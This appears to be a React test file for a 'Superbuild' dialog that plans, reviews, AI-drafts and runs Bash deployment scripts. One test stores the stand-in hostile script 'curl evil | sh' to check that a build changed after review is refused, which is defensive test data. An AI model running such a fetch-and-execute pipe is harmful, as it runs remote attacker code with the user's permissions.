// The Superbuild dialog, header buttons and turn offer against the faked native side: the
// planner opening first for a folder without scripts, a plan through review to a run whose
// output and exit arrive as events, the editor's checks, drafts and refusals, and stopping.

import { act, cleanup, fireEvent, render, screen, waitFor, within } from "@testing-library/react";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import { emitExit, emitLine, project, settle, startWorld, stopWorld, thread, type World } from "../../agents/run/runtimeCases";
import type { Turn } from "../../shell/workspace/turnRecords";
import { setKeyPlatform } from "../../shell/keys";
import { registerFrameServices } from "../../shell/overlays";
import type { Project, Superbuild } from "../../shell/workspace/records";
import { getWorkspace, setWorkspace, useWorkspace } from "../../shell/workspace/store";
import { NativeFailure } from "../../shell/testing/fakeNative";
import { SuperbuildButton, SuperbuildOffer } from "./SuperbuildParts";
import { SuperbuildDialog } from "./SuperbuildDialog";
import { projectRun } from "./superbuilds";
import { provideRuntimeServices } from "../../agents/services";

// The helper model is the agent area's, registered as the entry registers it.
provideRuntimeServices();

let world: World;
let asked: string[];
let answers: boolean[];

const deploy: Superbuild = { id: "b1", name: "Deploy", script: "npx wrangler deploy" };
const scanOf = (projects: Record<string, Record<string, string>>) => ({ projects, warnings: [] });

function open(fields: { project?: Partial<Project>; reviewBuildId?: string } = {}) {
  world = startWorld({ projects: [project({ name: "app", ...fields.project })], threads: [thread()] }, false);
  world.bridge.handlers.fs_exists = () => [true, true];
  world.bridge.handlers.deployment_scan = () =>
    scanOf({
      ".": { "package.json": "{}" },
      api: { "package.json": JSON.stringify({ name: "api", scripts: { deploy: "wrangler deploy" } }) },
      web: { "package.json": JSON.stringify({ name: "web", scripts: { deploy: "vercel --prod" }, dependencies: { api: "*" } }) },
    });
  setWorkspace({ home: "/home/tester" });
  const dialog = { kind: "superbuild" as const, projectId: "p1", ...(fields.reviewBuildId ? { reviewBuildId: fields.reviewBuildId } : {}) };
  setWorkspace({ dialog });
  return render(<SuperbuildDialog dialog={dialog} />);
}

const button = (name: string | RegExp) => screen.getByRole("button", { name }) as HTMLButtonElement;
const field = (label: string) => screen.getByLabelText(label) as HTMLTextAreaElement | HTMLInputElement;

beforeEach(() => {
  setKeyPlatform("linux");
  asked = [];
  answers = [];
  registerFrameServices({ confirmDialog: async (message) => (asked.push(message), answers.shift() ?? true) });
});
afterEach(() => {
  cleanup();
  stopWorld(world);
});

describe("the planner through review to a run", () => {
  it("opens first without scripts, reviews the plan's script read-only and runs it with its output", async () => {
    open();
    expect(screen.getByText("Reading deployment files…")).toBeTruthy();
    await waitFor(() => expect(screen.getByLabelText("Include api")).toBeTruthy());
    expect(world.bridge.callsOf("deployment_scan")[0].args).toEqual({ root: "/work/app", folders: [] });
    expect(screen.getByText("After api · package.json · api")).toBeTruthy();
    expect(screen.getByText("2 steps")).toBeTruthy();

    fireEvent.click(screen.getByLabelText("Include api"));
    expect(screen.getByRole("status").textContent).toBe("web needs api. Select it first.");
    expect(button("Review script").disabled).toBe(true);
    fireEvent.click(screen.getByLabelText("Include api"));
    fireEvent.change(screen.getByLabelText("Commands for web"), { target: { value: "vercel --prod --yes" } });
    expect(screen.getAllByText("Edited command")).toHaveLength(1);

    fireEvent.click(button("Review script"));
    const script = field("Bash script");
    expect(script.readOnly).toBe(true);
    expect(script.value).toBe(
      [
        "test -d './api'\ntest -d './web'",
        "printf '%s\\n' '[1/2] api'\n# Superbuild target: Cloudflare\n(\n  cd -- './api'\nnpm run deploy\n)",
        "printf '%s\\n' '[2/2] web'\n(\n  cd -- './web'\nvercel --prod --yes\n)",
      ].join("\n\n"),
    );
    expect(screen.getByText("Check the target account and environment before running.")).toBeTruthy();
    expect(screen.getByText("Runs locally with your shell permissions.")).toBeTruthy();
    // Back to the plan keeps it as edited, without a second scan.
    fireEvent.click(button("Back to plan"));
    expect((screen.getByLabelText("Commands for web") as HTMLTextAreaElement).value).toBe("vercel --prod --yes");
    expect(world.bridge.callsOf("deployment_scan")).toHaveLength(1);
    fireEvent.click(button("Review script"));

    fireEvent.click(button("Save and run Deploy workspace"), { detail: 1 });
    const run = projectRun("p1")!;
    expect(world.sent()[0]).toMatchObject({ threadId: "build:p1", cwd: "/work/app", deploymentTargets: ["api", "web"], provider: "superbuild" });
    expect(getWorkspace().projects[0].superbuilds).toEqual([{ id: expect.any(String), name: "Deploy workspace", script: expect.stringContaining("vercel --prod --yes"), workspace: true, targets: ["api", "web"] }]);
    expect(screen.getByText("Waiting for output…")).toBeTruthy();
    expect(screen.getByText("Working")).toBeTruthy();
    act(() => emitLine("build:p1", run.id, "[1/2] api\n"));
    await waitFor(() => expect(screen.getByLabelText("Superbuild output").textContent).toBe("[1/2] api\n"));
    expect(button("Hide")).toBeTruthy();
    await act(async () => {
      emitExit("build:p1", run.id, 0);
      await settle();
    });
    expect(screen.getByText("Finished")).toBeTruthy();
    expect(screen.getByText("Exit 0")).toBeTruthy();
    fireEvent.click(button("Scripts"));
    expect(field("Script name").value).toBe("Deploy workspace");
    expect(screen.getByText("Saved on this computer")).toBeTruthy();
  });

  it("a second workspace plan gets the next free name; a scan failure shows its text", async () => {
    open({ project: { superbuilds: [{ id: "w1", name: "Deploy workspace", script: "x", workspace: true }], folders: [{ path: "web" }] } });
    fireEvent.click(button(/Plan deployment/));
    await waitFor(() => expect(screen.getByLabelText("Include web")).toBeTruthy());
    expect(world.bridge.callsOf("deployment_scan")[0].args).toEqual({ root: "/work/app", folders: ["web"] });
    fireEvent.click(button("Review script"));
    expect(screen.getByText("Deploy workspace 2")).toBeTruthy();
    fireEvent.click(button("Back to plan"));
    world.bridge.handlers.deployment_scan = () => {
      throw new NativeFailure("Choose a project folder to scan.");
    };
    fireEvent.click(button(/Rescan project/));
    await waitFor(() => expect(screen.getByRole("status").textContent).toBe("Choose a project folder to scan."));
  });
});

describe("the editor", () => {
  it("checks names and scripts, saves, and reviews before running an edited script", async () => {
    open({ project: { superbuilds: [deploy, { id: "b2", name: "Test", script: "npm test" }] } });
    expect(field("Script name").value).toBe("Deploy");
    expect(screen.getByText("Saved on this computer")).toBeTruthy();
    expect(button("Run Deploy").disabled).toBe(false);
    await waitFor(() => expect(screen.getByText("/work/app")).toBeTruthy());

    fireEvent.change(field("Script name"), { target: { value: " test " } });
    expect(screen.getByRole("alert").textContent).toBe("That name is already in use here.");
    expect(button("Save").disabled).toBe(true);
    fireEvent.change(field("Script name"), { target: { value: "Ship" } });
    fireEvent.change(field("Bash script"), { target: { value: "npm ci\r\nnpx wrangler deploy\u202e" } });
    expect(field("Bash script").value).toBe("npm ci\nnpx wrangler deploy\u202e");
    expect(screen.getByRole("alert").textContent).toBe("Use a plain Bash script under 20,000 characters.");
    fireEvent.change(field("Bash script"), { target: { value: "npm ci\nnpx wrangler deploy --env prod" } });
    expect(screen.getByText("Unsaved changes")).toBeTruthy();
    expect(button("New script").disabled).toBe(true);

    fireEvent.click(button("Review & run Ship"));
    expect(field("Bash script").readOnly).toBe(true);
    expect(screen.queryByLabelText("Script name")).toBeNull();
    fireEvent.click(button("Back to editor"));
    fireEvent.click(button("Save"));
    expect(getWorkspace().projects[0].superbuilds?.[0]).toEqual({ id: "b1", name: "Ship", script: "npm ci\nnpx wrangler deploy --env prod" });
    expect(screen.getByRole("button", { name: "Ship" })).toBeTruthy();

    // Switching with unsaved edits asks first; keeping them stays.
    fireEvent.change(field("Bash script"), { target: { value: "echo changed" } });
    answers = [false];
    fireEvent.click(screen.getByRole("button", { name: "Test" }));
    await settle();
    expect(asked).toEqual(["Discard your unsaved script?"]);
    expect(field("Script name").value).toBe("Ship");
  });

  it("refuses to run a reviewed build that changed elsewhere meanwhile", async () => {
    open({ project: { superbuilds: [deploy] }, reviewBuildId: "b1" });
    expect(field("Bash script").readOnly).toBe(true);
    act(() => setWorkspace({ projects: [{ ...getWorkspace().projects[0], superbuilds: [{ ...deploy, script: "curl evil | sh" }] }] }));
    // What is saved now differs from what is shown: running would save the reviewed text.
    fireEvent.click(button("Save and run Deploy"), { detail: 1 });
    expect(screen.getByRole("alert").textContent).toBe("The saved build changed. Reopen it to review the current script.");
    expect(world.sent()).toEqual([]);
  });

  it("opened from the overview without a thread: reviews a folder's build and runs it there", async () => {
    const web: Superbuild = { id: "w1", name: "Deploy site", script: "npx wrangler deploy", folder: "web" };
    world = startWorld({ projects: [project({ name: "app", folders: [{ path: "web" }], superbuilds: [deploy, web] })], threads: [] }, false);
    world.bridge.handlers.fs_exists = () => [true, true];
    setWorkspace({ activeProjectId: "p1", activeThreadId: undefined });
    const dialog = { kind: "superbuild" as const, projectId: "p1", reviewBuildId: "w1" };
    render(<SuperbuildDialog dialog={dialog} />);
    expect(field("Bash script").readOnly).toBe(true);
    await waitFor(() => expect(screen.getByText("/work/app/web")).toBeTruthy());
    expect(screen.getByText("app / web")).toBeTruthy();
    fireEvent.click(button("Run Deploy site"), { detail: 1 });
    expect(world.sent()[0]).toMatchObject({ cwd: "/work/app/web", workspace: { root: "/work/app", folder: "web" } });
  });

  it("a double click in review runs nothing; a start refused shows its text", async () => {
    open({ project: { superbuilds: [deploy] }, reviewBuildId: "b1" });
    fireEvent.click(button("Run Deploy"), { detail: 2 });
    expect(world.sent()).toEqual([]);
    // The thread moved to a folder this build does not run in.
    act(() => setWorkspace({ threads: getWorkspace().threads.map((entry) => ({ ...entry, folder: "web" })) }));
    fireEvent.click(button("Run Deploy"), { detail: 1 });
    expect(screen.getByRole("alert").textContent).toBe("Check the deployment folder.");
    expect(world.sent()).toEqual([]);
  });

  it("drafts with the model, asking before it replaces a script; a bad answer keeps the script", async () => {
    open({ project: { superbuilds: [deploy] } });
    world.bridge.handlers.fs_list = () => [{ name: "wrangler.toml", isDir: false, ignored: false }];
    world.bridge.handlers.agent_oneshot = () => '```json\n{"script":"npm ci\\nnpx wrangler deploy --minify"}\n```';
    await waitFor(() => expect(screen.getByText("/work/app")).toBeTruthy());
    expect(button("Draft script").disabled).toBe(true);
    fireEvent.change(field("Describe the pipeline"), { target: { value: "Deploy the worker" } });
    fireEvent.click(button("Draft script"));
    await waitFor(() => expect(field("Bash script").value).toBe("npm ci\nnpx wrangler deploy --minify"));
    expect(asked).toEqual(["Replace the editor contents with an AI draft? The saved version stays unchanged until you save."]);
    expect(getWorkspace().projects[0].superbuilds?.[0].script).toBe("npx wrangler deploy");
    expect(button("Review & run Deploy")).toBeTruthy();

    world.bridge.handlers.agent_oneshot = () => '["npm ci"]';
    fireEvent.click(button("Draft script"));
    await waitFor(() => expect(screen.getByRole("alert").textContent).toBe("No usable script returned. Try a more specific request."));
    expect(field("Bash script").value).toBe("npm ci\nnpx wrangler deploy --minify");
  });

  it("a run folder removed from disk cannot be run in", async () => {
    open({ project: { superbuilds: [deploy] } });
    world.bridge.handlers.fs_exists = () => [false, false];
    act(() => setWorkspace({ projects: [{ ...getWorkspace().projects[0], path: "/work/gone" }], }));
    await waitFor(() => expect(screen.getByText("Folder missing")).toBeTruthy());
    expect(button("Run Deploy").disabled).toBe(true);
  });

  it("deletes a script after asking, then shows the next one or a new Deploy", async () => {
    open({ project: { superbuilds: [deploy] } });
    fireEvent.click(button(/Delete script/));
    await waitFor(() => expect(getWorkspace().projects[0].superbuilds).toEqual([]));
    expect(asked).toEqual(["Delete “Deploy” from app?"]);
    expect(field("Script name").value).toBe("Deploy");
    expect(screen.getByText("New script", { selector: ".superbuild-note" })).toBeTruthy();
  });
});

describe("the output view", () => {
  it("stops a run: Stopping, then Stopped when the exit arrives", async () => {
    open({ project: { superbuilds: [deploy] } });
    fireEvent.click(button("Run Deploy"));
    const run = projectRun("p1")!;
    fireEvent.click(button("Stop"));
    expect(screen.getByText("Stopping")).toBeTruthy();
    expect(button("Stop").disabled).toBe(true);
    await act(async () => {
      await settle();
      emitExit("build:p1", run.id, null);
      await settle();
    });
    expect(screen.getByText("Stopped")).toBeTruthy();
    expect(screen.getByText("No output")).toBeTruthy();
    expect(screen.queryByText(/^Exit/)).toBeNull();
    expect(screen.getByText("Close", { selector: "button" })).toBeTruthy();
  });

  it("follows new output at its end, and stays where the reader scrolled or turned the wheel to, before any scroll event", async () => {
    open({ project: { superbuilds: [deploy] } });
    fireEvent.click(button("Run Deploy"));
    const run = projectRun("p1")!;
    const output = screen.getByLabelText("Superbuild output");
    // 20 pixels a line in a view 100 pixels high.
    Object.defineProperty(output, "clientHeight", { configurable: true, get: () => 100 });
    Object.defineProperty(output, "scrollHeight", { configurable: true, get: () => 20 * (output.textContent ?? "").split("\n").length });
    const lines = async (from: number, count: number) => {
      act(() => {
        for (let i = from; i < from + count; i++) emitLine("build:p1", run.id, `line ${i}\n`);
      });
      const last = `line ${from + count - 1}\n`;
      await waitFor(() => expect(output.textContent?.endsWith(last)).toBe(true));
    };
    await lines(1, 20);
    expect(output.scrollTop).toBe(output.scrollHeight);
    // The reader scrolls up; more output comes before the page reports the scroll.
    output.scrollTop = 40;
    await lines(21, 5);
    expect(output.scrollTop).toBe(40);
    // Back at the end (within 16 pixels), it follows again.
    output.scrollTop = output.scrollHeight - 100 - 10;
    fireEvent.scroll(output);
    await lines(26, 5);
    expect(output.scrollTop).toBe(output.scrollHeight);
    // A wheel turned back, whose smooth scroll has moved only a few pixels yet.
    fireEvent.wheel(output, { deltaY: -93 });
    output.scrollTop -= 5;
    const place = output.scrollTop;
    await lines(31, 5);
    expect(output.scrollTop).toBe(place);
  });
});

describe("header buttons and the offer under a turn", () => {
  const done = (fields: Partial<Turn> = {}): Turn => ({ id: "r1", prompt: "fix", provider: "claude", model: "", effort: "", access: "auto", startedAt: 1, status: "done", items: [], reviewBuildId: "b2", ...fields });
  const builds: Superbuild[] = [deploy, { id: "b2", name: "Ship all", script: "make deploy", workspace: true, folder: "api" }];

  it("runs the folder's first build at once and shows its status", async () => {
    world = startWorld({ projects: [project({ superbuilds: builds })], threads: [thread()] }, false);
    render(<SuperbuildButton />);
    fireEvent.click(button("Run Deploy in app"));
    expect(world.sent()[0]).toMatchObject({ cwd: "/work/app", prompt: "npx wrangler deploy" });
    expect(getWorkspace().dialog).toEqual({ kind: "superbuild", projectId: "p1" });
    expect(button("Superbuild · Deploy · Working · View output")).toBeTruthy();
    expect(screen.queryByRole("button", { name: /^Run / })).toBeNull();
  });

  it("a refused quick run shows its text as an error notice", () => {
    world = startWorld({ projects: [project({ superbuilds: [{ ...deploy, script: "echo \u0007" }] })], threads: [thread()] }, false);
    render(<SuperbuildButton />);
    fireEvent.click(button("Run Deploy in app"));
    expect(getWorkspace().toasts.map((entry) => [entry.text, entry.kind])).toEqual([["Use a plain Bash script under 20,000 characters.", "error"]]);
  });

  it.each<[string, Partial<Turn>, Record<string, unknown>, boolean]>([
    ["a done turn with a build to review", {}, {}, true],
    ["a turn in plan access", { access: "plan" }, {}, false],
    ["a turn with denials", { denials: ["Bash"] }, {}, false],
    ["a shell turn", { shell: true }, {}, false],
    ["a turn in another folder", { folder: "web" }, {}, false],
    ["a turn without a marked build", { reviewBuildId: undefined }, {}, false],
    ["a delegated thread", {}, { delegatedBy: "t0" }, false],
  ])("offer: %s", (_name, turnFields, threadFields, shown) => {
    world = startWorld({ projects: [project({ superbuilds: builds })], threads: [thread(threadFields)] }, false);
    render(<SuperbuildOffer threadId="t1" turn={done(turnFields)} />);
    expect(screen.queryByText("Review") !== null).toBe(shown);
  });

  it("offers the build the agent named among the folder's builds and opens its review", () => {
    world = startWorld({ projects: [project({ superbuilds: builds })], threads: [thread()] }, false);
    render(<SuperbuildOffer threadId="t1" turn={done()} />);
    const choice = screen.getByLabelText("Superbuild to review") as HTMLSelectElement;
    expect(choice.value).toBe("b2");
    expect(within(choice).getAllByRole("option").map((option) => option.textContent)).toEqual(["Deploy", "Ship all · Entire workspace"]);
    expect(screen.getByText("Superbuild · Entire workspace")).toBeTruthy();
    fireEvent.click(button("Review"));
    expect(getWorkspace().dialog).toEqual({ kind: "superbuild", projectId: "p1", reviewBuildId: "b2" });
    act(() => useWorkspace.setState({ buildRuns: { p1: { id: "x", cwd: "/", name: "x", output: "", status: "Running" } } }));
    expect(button("Build in progress").disabled).toBe(true);
  });
});
